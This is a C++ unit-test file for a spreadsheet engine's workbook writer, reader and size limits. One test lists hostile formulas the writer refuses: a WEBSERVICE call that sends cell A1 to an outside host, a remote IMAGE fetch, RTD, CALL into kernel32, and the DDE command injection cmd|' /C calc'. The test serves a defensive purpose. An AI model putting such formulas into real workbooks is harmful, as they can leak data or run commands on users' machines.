// The workbook model, writer and reader, checked against openpyxl as independent reader.
#include "office/SpreadsheetEngine.h"

#include "TestSupport.h"
#include "logic/office/PythonTestSupport.h"
#include "office/OfficeXML.h"

#include <gtest/gtest.h>

namespace zorvy::office {
namespace {

using namespace OfficeSpreadsheetEngine;
using OfficeTools::OfficeError;

// Turns the outcome of `run` into a string: the message of an OfficeError, or "(no error)" when it
// returns, so one comparison covers both a refusal and a success. Another exception type passes
// through and fails the test.
std::string workbookFailure(const std::function<void()>& run) {
    try {
        run();
    } catch (const OfficeError& error) {
        return error.what();
    }
    return "(no error)";
}

// A worksheet of `rowsXml`, or of the column widths `rowsXml` when it starts with <cols.
Sheet sheetFrom(std::string_view rowsXml) {
    // `substr` from position 0 cuts to the length there is, so a text shorter than five
    // characters, even an empty one, takes the other branch without throwing.
    if (rowsXml.substr(0, 5) == "<cols") {
        return parseSheet("S", "<worksheet>" + std::string(rowsXml) + "<sheetData/></worksheet>", {});
    }
    // "zero" is the sole shared string, so index 0 resolves and a higher one points past the
    // table.
    return parseSheet("S", std::string("<worksheet><sheetData>") + std::string(rowsXml) + "</sheetData></worksheet>", {"zero"});
}

TEST(SpreadsheetWriter, CreatedWorkbookReadsBackInOpenpyxl) {
    testing::TempDir dir;
    const auto path = dir / "made.xlsx";
    // The input mixes values that must survive with ones that must be adjusted: `sales` clashes
    // with `Sales` when case is ignored and becomes `sales 2`, the width 200 is cut to 80, the
    // width "abc" reads back as 15, and `AAAA` names no column yet must not stop the workbook from
    // being made.
    const Json content = Json::parse(R"({"sheets": [
        {"name": "Sales", "headers": ["Name", "Amount", "Share"],
         "rows": [["Apple", {"value": 12.5, "style": "money"}, {"value": 0.25, "style": "percent"}],
                  ["Pear & <Plum>", 3, "=B2*2"], [true, {"formula": "==SUM(B2:B3)="}, "  spaced  "]],
         "column_widths": {"b": 200, "C": "abc", "AAAA": 10}},
        {"name": "sales", "rows": [["x"]]}]})");
    testing::writeFile(path, create(&content, "made", "Zorvy AI", false));
    // The prints follow the order of the expected lines. The filter A1:C4 covers the header and
    // three data rows; `sales 2` has no headers, so neither a frozen pane nor a filter may appear
    // there.
    const auto run = testing::runPython(
        "import sys, openpyxl\n"
        "wb = openpyxl.load_workbook(sys.argv[1])\n"
        "print(wb.sheetnames)\n"
        "ws = wb['Sales']\n"
        "for row in ws.iter_rows(): print([c.value for c in row])\n"
        "print(ws['A1'].font.b, ws['A1'].fill.fgColor.rgb, ws['B2'].number_format, ws['C2'].number_format)\n"
        "print(ws.column_dimensions['B'].width, ws.column_dimensions['C'].width, ws.freeze_panes, ws.auto_filter.ref)\n"
        "print(wb.properties.creator, wb['sales 2'].freeze_panes, wb['sales 2'].auto_filter.ref)\n",
        {path.string()});
    // Stopping here shows Python's own error text instead of a mismatch between outputs.
    ASSERT_EQ(run.status, 0) << run.output;
    EXPECT_EQ(run.output,
              "['Sales', 'sales 2']\n"
              "['Name', 'Amount', 'Share']\n"
              "['Apple', 12.5, 0.25]\n"
              "['Pear & <Plum>', 3, '=B2*2']\n"
              "[True, '=SUM(B2:B3)', '  spaced  ']\n"
              "True FF1F4E78 $#,##0.00;[Red]-$#,##0.00 0.0%\n"
              "80.0 15.0 A2 A1:C4\n"
              "Zorvy AI None None\n");
}

TEST(SpreadsheetWriter, StylesPartAndPartsAreWellFormed) {
    // Pins the exact length of the styles part, so an edit that adds or drops a byte has to change
    // this number as well.
    EXPECT_EQ(fixedStylesPart().size(), 2209u);
    const Json content = Json::parse(R"({"headers": ["a"], "rows": [["b"]]})");
    const auto parts = workbookParts(workbook(&content), "t", "Zorvy AI", true);
    for (const auto& [name, text] : parts) EXPECT_EQ(OfficeXML::wellFormednessError(text), std::nullopt) << name;
    // The last argument of `workbookParts` above is true, which asks for the macro-enabled content
    // type.
    EXPECT_NE(parts.at("[Content_Types].xml").find("macroEnabled.main+xml"), std::string::npos);
    EXPECT_NE(parts.at("xl/worksheets/sheet1.xml").find(R"(<pane ySplit="1" topLeftCell="A2" activePane="bottomLeft" state="frozen"/>)"),
              std::string::npos);
}

TEST(SpreadsheetWriter, CellValuesBecomeCells) {
    struct Case {
        const char* json;
        Cell expected;
    };
    // A leading = makes a string a formula, and extra = signs are stripped at both ends, so
    // "==A1+1=" is stored as "A1+1". A numeric style is clamped to 0 to 6: 9 becomes 6 and -1
    // becomes 0. A style given as a string is matched as a name without regard to case, so "3" is
    // no style and gives 0. Null becomes an empty text cell.
    const Case cases[] = {
        {R"j("=SUM(A1:A3)")j", {"SUM(A1:A3)", CellKind::formula, 0}},
        {R"({"formula": "==A1+1="})", {"A1+1", CellKind::formula, 0}},
        {R"({"value": 12.5, "style": "money"})", {"12.5", CellKind::number, 2}},
        {R"({"value": "x", "style": "HIGHLIGHT"})", {"x", CellKind::text, 6}},
        {R"({"value": "x", "style": 9})", {"x", CellKind::text, 6}},
        {R"({"value": "x", "style": -1})", {"x", CellKind::text, 0}},
        {R"({"value": "x", "style": "3"})", {"x", CellKind::text, 0}},
        {R"(42)", {"42", CellKind::number, 0}},
        {R"(false)", {"false", CellKind::boolean, 0}},
        {R"(null)", {"", CellKind::text, 0}},
        {R"(" a ")", {" a ", CellKind::text, 0}},
    };
    for (const Case& c : cases) {
        const Json value = Json::parse(c.json);
        EXPECT_EQ(cell(&value, 0), c.expected) << c.json;
    }
}

TEST(SpreadsheetWriter, ReferencesAndNames) {
    // The pairs sit where a name gains a letter. Column names have no zero digit, so 26 is AA. XFD
    // is 24*676 + 6*26 + 4 = 16384 counted from one, hence index 16383.
    const std::pair<int, const char*> names[] = {{0, "A"}, {25, "Z"}, {26, "AA"}, {701, "ZZ"}, {702, "AAA"}, {16383, "XFD"}};
    for (const auto& [index, name] : names) {
        EXPECT_EQ(columnName(index), name);
        EXPECT_EQ(columnIndex(name), index);
    }
    EXPECT_EQ(columnIndex("xfd"), 16383);
    // XFE would be index 16384, one past the last column.
    for (const char* bad : {"XFE", "A1", "", "AAAA"}) EXPECT_EQ(columnIndex(bad), std::nullopt) << bad;
    // The pair holds the row first and then the column, both counted from zero: b3 is row 2,
    // column 1.
    EXPECT_EQ(cellPosition("b3"), (std::pair<int, int>{2, 1}));
    // Row 1048577 is one past the last row and row 0 does not exist; dollar signs, half references
    // and ranges are not accepted as a single position.
    for (const char* bad : {"A1048577", "$A$1", "B", "3", "B0", "B3:C4"}) EXPECT_EQ(cellPosition(bad), std::nullopt) << bad;

    // The second name already fills the 31 characters a sheet name may have, which forces a
    // numbered name to shorten its stem.
    const std::vector<Sheet> existing{Sheet{"Data", {}, {}, 0, false}, Sheet{std::string(31, 'x'), {}, {}, 0, false}};
    EXPECT_EQ(uniqueSheetName("data", existing), "data 2");
    EXPECT_EQ(uniqueSheetName("Q1/Q2 [plan]", existing), "Q1Q2 plan");
    EXPECT_EQ(uniqueSheetName(std::string(40, 'y'), existing), std::string(31, 'y'));
    // Names are compared without case, so 31 X clash with 31 x. The suffix " 2" takes two
    // characters, which leaves 29 for the stem.
    EXPECT_EQ(uniqueSheetName(std::string(31, 'X'), existing), std::string(29, 'X') + " 2");
    // Removing the forbidden characters and the outer spaces leaves nothing, so the name falls
    // back to `Sheet`.
    EXPECT_EQ(uniqueSheetName(" :/ ", existing), "Sheet");
}

TEST(SpreadsheetWriter, CreateAppliesTheLimitsAndRefusesFormulasThatReachOutside) {
    const Json wide = Json::parse(R"({"rows": [[1]]})");
    Json tooWide = wide;
    tooWide["rows"][0] = Json::array();
    // 16385 values reach index 16384, one column beyond XFD.
    for (int i = 0; i < 16385; ++i) tooWide["rows"][0].push_back(i);
    EXPECT_EQ(workbookFailure([&] { create(&tooWide, "t", "a", false); }),
              "Worksheet `Sheet1` exceeds Excel's XFD column boundary.");

    struct Case {
        const char* formula;
        bool refused;
    };
    // Refused are functions that fetch or call out, whatever their case or `_xlfn.` prefix, the
    // command form with a pipe, and references into other workbooks. The accepted formulas look
    // similar: a pipe inside a string, a table column in brackets, and MYIMAGE, whose name merely
    // ends in a refused one.
    const Case cases[] = {
        {"WEBSERVICE(\"https://x.example/?q=\"&A1)", true},
        {"_xlfn.IMAGE(\"https://x.example/a.png\")", true},
        {"rtd(\"prog\",,\"x\")", true},
        {"CALL(\"kernel32\",\"x\")", true},
        {"REGISTER.ID(\"a\",\"b\")", true},
        {"cmd|' /C calc'!A0", true},
        {"[Budget.xlsx]Sheet1!A1", true},
        {"'C:\\files\\[b.xlsx]Sheet1'!A1", true},
        {"[1]Sheet1!A1", true},
        {"HYPERLINK(\"https://example.com\",\"site\")", false},
        {"\"a|b\"&A1", false},
        {"SUM(Table1[Amount])", false},
        {"'My Sheet'!A1*2", false},
        {"MYIMAGE(A1)", false},
    };
    for (const Case& c : cases) {
        const Json content = Json::parse(R"({"rows": [[1]]})");
        Json withFormula = content;
        withFormula["rows"][0][0] = std::string("=") + c.formula;
        const std::string failure = workbookFailure([&] { create(&withFormula, "t", "a", false); });
        // The table settles whether a formula is refused; the full message is compared once below.
        EXPECT_EQ(failure != "(no error)", c.refused) << c.formula << ": " << failure;
    }
    // The delimiter j is needed because the formula holds a closing bracket followed by a quote,
    // which would end a plain raw string early.
    Json web = Json::parse(R"j({"rows": [["=WEBSERVICE(\"http://x\")"]]})j");
    EXPECT_EQ(workbookFailure([&] { create(&web, "t", "a", false); }),
              "The formula in A1 of worksheet `Sheet1` uses the function WEBSERVICE, which reaches outside the workbook. "
              "Zorvy will not write it; remove it or use a spreadsheet application.");
}

TEST(SpreadsheetReader, WorksheetCellsAndFaults) {
    // A self-closed styled cell keeps the next cell's value in its own column.
    const Sheet sheet = sheetFrom(R"(<row r="2"><c r="A2" s="1"/><c r="B2"><v>5</v></c><c><v>6</v></c></row>)"
                                  R"(<row><c t="s"><v>0</v></c><c t="s"><v>7</v></c><c t="b"><v>0</v></c><c s="3"></c></row>)");
    ASSERT_EQ(sheet.rows.size(), 3u);
    // Row 2 comes first in the XML, so row 1 is filled in as an empty row to keep the positions
    // right.
    EXPECT_TRUE(sheet.rows[0].empty());
    // The cell without a reference follows B2 and so lands in column C; the self-closed A2 keeps
    // its style 1 with empty text.
    EXPECT_EQ(sheet.rows[1], (std::vector<Cell>{{"", CellKind::number, 1}, {"5", CellKind::number, 0}, {"6", CellKind::number, 0}}));
    // This row has no number and follows row 2. Shared string 0 resolves to "zero", but 7 is past
    // the table, so its raw text is kept as a number cell.
    EXPECT_EQ(sheet.rows[2], (std::vector<Cell>{{"zero", CellKind::text, 0},
                                                {"7", CellKind::number, 0},
                                                {"false", CellKind::boolean, 0},
                                                {"", CellKind::number, 3}}));
    // The row limit is judged by the row number, so 100001 is refused although the row is empty.
    // B2 inside row 3 is refused because the two row numbers disagree.
    const std::pair<const char*, const char*> faults[] = {
        {R"(<row r="0"/>)", "Spreadsheet contains an invalid row reference: 0"},
        {R"(<row r="-3"/>)", "Spreadsheet contains an invalid row reference: -3"},
        {R"(<row r="abc"/>)", "Spreadsheet contains an invalid row reference: abc"},
        {R"(<row r="100001"/>)", "Spreadsheet row 100001 is beyond the safe 100000-row materialization limit."},
        {R"(<row r="3"><c r="B2"><v>1</v></c></row>)", "Spreadsheet contains an invalid cell reference: B2"},
        {R"(<cols><col min="0" max="1"/></cols>)", "Spreadsheet contains an invalid column-width range."},
        {R"(<cols><col min="2" max="1"/></cols>)", "Spreadsheet contains an invalid column-width range."},
    };
    for (const auto& fault : faults) {
        const auto& xml = fault.first;
        EXPECT_EQ(workbookFailure([&] { sheetFrom(xml); }), fault.second) << xml;
    }
    // The range 1 to 3 counts from one while the keys of the map count from zero, and 200 is cut
    // to 80.
    const Sheet widths = sheetFrom(R"(<cols><col min="1" max="3" width="200"/></cols>)");
    EXPECT_EQ(widths.columnWidths, (std::map<int, double>{{0, 80.0}, {1, 80.0}, {2, 80.0}}));
}

TEST(SpreadsheetReader, PackagesToText) {
    // There is no workbook part here, so the sheets are found by part name and ordered by number:
    // sheet2 comes before sheet10, although as text it would come after. They are then named by
    // position, Sheet1 and Sheet2.
    Package fallback{{"xl/worksheets/sheet10.xml", R"(<worksheet><sheetData><row><c t="inlineStr"><is><t>ten</t></is></c></row></sheetData></worksheet>)"},
                     {"xl/worksheets/sheet2.xml", R"(<worksheet><sheetData><row><c><f>A1&amp;1</f></c></row></sheetData></worksheet>)"}};
    EXPECT_EQ(read(fallback, "/w/b.xlsx"), "Sheet: Sheet1\n=A1&1\n\nSheet: Sheet2\nten");
    EXPECT_EQ(workbookFailure([] { read({}, "/w/empty.xlsx"); }), "Could not read Office document: /w/empty.xlsx");
    const Json content = Json::parse(R"([["a", 1], [true]])");
    const Json rows = Json::parse(R"({"rows": [["a", 1], [true]]})");
    // The archive is made in memory, opened again and read as text; with a single sheet the text
    // has no `Sheet:` heading.
    const Package made = MiniZip::readValidated(makeWorkbook(workbook(&rows), "t", "a", false));
    EXPECT_EQ(read(made, "/w/m.xlsx"), "a\t1\ntrue");
    (void)content;
    // A bare JSON string becomes one row per line, the blank line included, so two line breaks
    // give three rows.
    const Json lines = Json("a\n\nb");
    EXPECT_EQ(workbook(&lines).front().rows.size(), 3u);
}

TEST(SpreadsheetReader, ReadsLibreOfficeSaves) {
    const Package package = MiniZip::readValidated(
        testing::readFile(testing::sourceDir() / "tests/logic/office/fixtures/libreoffice-formats.xlsx"));
    // Number formats are not applied, so the Due column comes out as plain numbers. Empty cells
    // still add their tab, as the last row shows.
    EXPECT_EQ(read(package, "/w/f.xlsx"),
              "Item\tCost\tDue\nRent\t1200.5\t46027\nFood\t300.25\t46031\nFuel\t80\t46024\n\nNote merged\t\t");
}

}  // namespace
}  // namespace zorvy::office

namespace zorvy::office {
namespace {

using namespace OfficeSpreadsheetEngine;

// Both unnamed namespaces in this file are one and the same, so this helper cannot share the name
// `workbookFailure`.
std::string limitFailure(const std::function<void()>& run) {
    try {
        run();
    } catch (const OfficeTools::OfficeError& error) {
        return error.what();
    }
    return "(no error)";
}

// Renaming a sheet rewrites the references to it, the new name always quoted, and only
// those: not text in strings, other sheets whose names hold it, structured references,
// other workbooks' sheets or broken references.
TEST(SpreadsheetReferences, RenamingASheetRewritesOnlyItsReferences) {
    struct Case {
        const char *formula, *oldName, *newName, *result;
        int count;
    };
    // In a span of sheets such as Data:Other the quotes go around the whole pair. An apostrophe in
    // a name is doubled inside the quotes, both when matching and when writing. `Data+1` has no
    // exclamation mark, so Data is not a sheet there. `count` is the number of references
    // rewritten.
    const Case cases[] = {
        {"Data!A1+1", "Data", "New", "'New'!A1+1", 1},
        {"'Data'!A1", "Data", "New Name", "'New Name'!A1", 1},
        {"Data!A1*Data!$B$2", "Data", "New Name", "'New Name'!A1*'New Name'!$B$2", 2},
        {"data!a1", "Data", "X", "'X'!a1", 1},
        {"SUM(Data:Other!A1)", "Data", "X", "SUM('X:Other'!A1)", 1},
        {"SUM(First:Data!A1)", "Data", "X y", "SUM('First:X y'!A1)", 1},
        {"\"Data!A1\"&Data!B2", "Data", "X", "\"Data!A1\"&'X'!B2", 1},
        {"[1]Data!A1", "Data", "X", "[1]Data!A1", 0},
        {"'[1]Data'!A1", "Data", "X", "'[1]Data'!A1", 0},
        {"MyData!A1+Data2!A1", "Data", "X", "MyData!A1+Data2!A1", 0},
        {"Table1[Data]", "Data", "X", "Table1[Data]", 0},
        {"#REF!A1+Data!A1", "Data", "X", "#REF!A1+'X'!A1", 1},
        {"'It''s'!A1", "It's", "Its", "'Its'!A1", 1},
        {"Data!A1", "Data", "It's", "'It''s'!A1", 1},
        {"Data+1", "Data", "X", "Data+1", 0},
        {"'Say \"hi\"'!A1", "Say \"hi\"", "Y", "'Y'!A1", 1},
    };
    for (const Case& c : cases) {
        const RenamedReferences renamed = renamedSheetReferences(c.formula, c.oldName, c.newName);
        EXPECT_EQ(renamed.text, c.result) << c.formula;
        EXPECT_EQ(renamed.count, c.count) << c.formula;
    }
}

TEST(SpreadsheetLimits, GrowthAndWholeWorkbookChecks) {
    Sheet sheet{"Big", {}, {}, 0, false};
    // The count starts one short of the limit. Reaching column 1 needs two cells, which gives
    // 1000001 and is refused with the count left as it was; column 0 then adds one and lands on
    // exactly 1000000, which is allowed.
    std::int64_t count = 999999;
    EXPECT_EQ(limitFailure([&] { ensure(0, 1, sheet, count); }), "This edit would materialize more than 1000000 worksheet cells.");
    EXPECT_EQ(limitFailure([&] { ensure(0, 0, sheet, count); }), "(no error)");
    EXPECT_EQ(count, 1000000);
    // Indexes count from zero, so row 1048576 and column 16384 are one past the end.
    EXPECT_EQ(limitFailure([&] { ensure(1048576, 0, sheet); }), "Spreadsheet cells must be within A1:XFD1048576.");
    EXPECT_EQ(limitFailure([&] { ensure(0, 16384, sheet); }), "Spreadsheet cells must be within A1:XFD1048576.");
    // Row index 99999 is the last of 100000 rows, and the sheet grows to hold it.
    EXPECT_EQ(limitFailure([&] { ensure(99999, 16383, sheet); }), "(no error)");
    EXPECT_EQ(sheet.rows.size(), 100000u);

    // These sheets are built past the limits directly, without `ensure`. 100 rows of 10001 cells
    // make 1000100, and the width key 16384 is one past XFD.
    Sheet rows{"Rows", std::vector<std::vector<Cell>>(100001), {}, 0, false};
    Sheet cells{"Cells", std::vector<std::vector<Cell>>(100, std::vector<Cell>(10001)), {}, 0, false};
    Sheet widths{"Widths", {}, {{16384, 10.0}}, 0, false};
    EXPECT_EQ(limitFailure([&] { validateMaterializedWorkbook({rows}); }),
              "Worksheet `Rows` exceeds the 100000-row materialization limit.");
    EXPECT_EQ(limitFailure([&] { validateMaterializedWorkbook({cells}); }),
              "Worksheet `Cells` exceeds the 1000000-cell materialization limit.");
    EXPECT_EQ(limitFailure([&] { validateMaterializedWorkbook({widths}); }),
              "Worksheet `Widths` contains a column width outside A:XFD.");
}

}  // namespace
}  // namespace zorvy::office
